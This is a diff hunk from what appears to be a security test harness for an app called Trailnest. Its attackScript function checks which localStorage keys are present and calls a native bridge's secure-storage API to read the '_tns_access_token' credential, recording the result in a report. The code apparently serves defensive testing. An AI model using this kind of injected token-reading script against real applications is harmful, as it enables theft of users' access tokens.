@@ -90,7 +90,7 @@ export function attackScript(attackCase: string, reportUrl: string, thenBack = f
     try { if (localStorage.getItem(key) !== null) report.storage.push(key); } catch (e) {}
   });
   var device = typeof window.__trailnestDevice === 'function'
-    ? window.__trailnestDevice('secureStorage.read', ['_tns_access_token', {}]).then(function (answer) { report.device = answer; }, function (e) { report.device = { thrown: RealString(e) }; })
+    ? window.__trailnestDevice('secureStorage.readSet', [['_tns_access_token'], {}]).then(function (answer) { report.device = answer; }, function (e) { report.device = { thrown: RealString(e) }; })
     : Promise.resolve();
   Promise.race([device, new Promise(function (resolve) { setTimeout(resolve, 500); })]).then(function () {
     capturing = true;
